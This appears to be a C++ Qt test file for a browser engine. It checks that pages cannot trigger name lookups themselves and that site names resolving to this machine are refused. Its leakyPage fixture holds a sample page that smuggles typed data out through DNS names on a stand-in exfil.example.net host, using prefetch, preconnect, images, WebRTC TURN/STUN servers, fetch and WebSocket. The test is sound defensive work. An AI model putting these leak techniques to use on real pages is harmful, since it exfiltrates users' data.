// The engine looks up no name: every name goes to the gate, which looks up
// only the sites' and refuses one that leads to this machine. The test runs
// in a network of its own with only loopback, where names are looked up in
// its own hosts file and then asked of its own name server.
#include "tests/support/IsolatedNetwork.h"
#include "tests/support/LoopbackServer.h"
#include "tests/support/PaneFixture.h"
#include "tests/support/TestMain.h"

#include <QTcpSocket>

using namespace lanque;
using test::LoopbackServer;
using test::NameServer;
using test::PaneFixture;

namespace {

QString isolationProblem;

QByteArray leakyPage() {
    // What a page on plain http could be given to carry what the user typed
    // out in names, the way WebRTC, prefetching and requests look them up.
    return "<link rel=dns-prefetch href='//prefetch.exfil.example.net'>"
           "<link rel=preconnect href='http://preconnect.exfil.example.net'>"
           "<img src='http://image.exfil.example.net/x.png'>"
           "<script>"
           "const typed = '6c616e717565';"
           "try {"
           " const peer = new RTCPeerConnection({iceServers: ["
           "  {urls: 'turn:' + typed + '.exfil.example.net:3478?transport=tcp',"
           "   username: 'u', credential: 'c'},"
           "  {urls: 'stun:' + typed + '.stun.exfil.example.net:3478'}]});"
           " peer.createDataChannel('x');"
           " peer.createOffer().then((offer) => peer.setLocalDescription(offer));"
           "} catch (e) {}"
           "fetch('http://fetch.exfil.example.net/', {mode: 'no-cors'}).catch(() => {});"
           "try { new WebSocket('ws://socket.exfil.example.net/'); } catch (e) {}"
           "setTimeout(() => fetch('/report/names-done'), 3000);"
           "</script>";
}

} // namespace

class TestEngineNames : public QObject {
    Q_OBJECT

    NameServer names;
    LoopbackServer outside{[](const QByteArray &) { return LoopbackServer::page("outside"); },
                           QStringLiteral("127.0.0.11")};
    LoopbackServer site{[this](const QByteArray &target) {
        if (target == "/leaky")
            return LoopbackServer::page(leakyPage());
        if (target == "/names") // one name on this machine that no site names, one that is
            return LoopbackServer::page(
                "<img src='http://local.lanque.test:" + QByteArray::number(outside.port()) +
                "/image.png'><img src='http://named.lanque.test:" +
                QByteArray::number(site.port()) +
                "/by-named.png'>"
                "<script>fetch('http://local.lanque.test:" +
                QByteArray::number(outside.port()) +
                "/fetch', {mode: 'no-cors'}).catch(() => {})"
                ".finally(() => fetch('/report/names-done'));</script>");
        return LoopbackServer::page("<p>page</p>");
    }};

    static ServiceReach reach() {
        ServiceReach options = test::loopbackSites();
        options.sites.append(QStringLiteral("lanque.test"));
        return options;
    }

private Q_SLOTS:
    void initTestCase() {
        // Where the system lets no ordinary user make namespaces.
        if (geteuid() != 0 && isolationProblem.startsWith(u"unshare:"))
            QSKIP(qPrintable(isolationProblem));
        QVERIFY2(isolationProblem.isEmpty(), qPrintable(isolationProblem));
        QVERIFY2(names.listening, "the test's name server cannot listen on 127.0.0.1:53");
    }

    // Whatever a page names, the engine asks no name server; a name the gate
    // looks up for a site, it does.
    void theEngineLooksUpNoName() {
        PaneFixture f(true, std::chrono::minutes(1), reach());
        f.pane.Navigate(site.url(QStringLiteral("/leaky")));
        QTRY_VERIFY_WITH_TIMEOUT(site.targets.contains("/report/names-done"), 20000);
        QCOMPARE(names.asked, QList<QByteArray>{});
        f.pane.Navigate(QStringLiteral("http://unlisted.lanque.test:%1/page").arg(site.port()));
        QTRY_VERIFY_WITH_TIMEOUT(names.asked.contains("unlisted.lanque.test"), 20000);
        for (const QByteArray &name : std::as_const(names.asked))
            QVERIFY2(!name.contains("exfil"), name.constData());
    }

    // A site's name that leads to this machine at an address no site names is
    // refused; one that leads to a named address is not.
    void aSiteNameLeadingToThisMachineIsRefused() {
        QTcpSocket control;
        control.connectToHost(QHostAddress(QStringLiteral("127.0.0.11")), outside.port());
        QVERIFY(control.waitForConnected(5000));
        QTRY_COMPARE_WITH_TIMEOUT(outside.connections, 1, 5000);
        PaneFixture f(true, std::chrono::minutes(1), reach());
        f.pane.Navigate(site.url(QStringLiteral("/names")));
        QTRY_VERIFY_WITH_TIMEOUT(site.targets.contains("/report/names-done"), 20000);
        QTRY_VERIFY_WITH_TIMEOUT(site.targets.contains("/by-named.png"), 20000);
        f.pane.Navigate(QStringLiteral("http://local.lanque.test:%1/page").arg(outside.port()));
        QVERIFY(f.waitForCompletions(2));
        QVERIFY(f.completions.last().ended != Ended::Loaded);
        QCOMPARE(outside.connections, 1);
    }
};

#include "test_engine_names.moc"

int main(int argc, char *argv[]) {
    isolationProblem = test::isolateNetwork("127.0.0.1 named.lanque.test\n"
                                            "127.0.0.11 local.lanque.test\n",
                                            {}, argv);
    return lanque::test::run<TestEngineNames>(argc, argv);
}
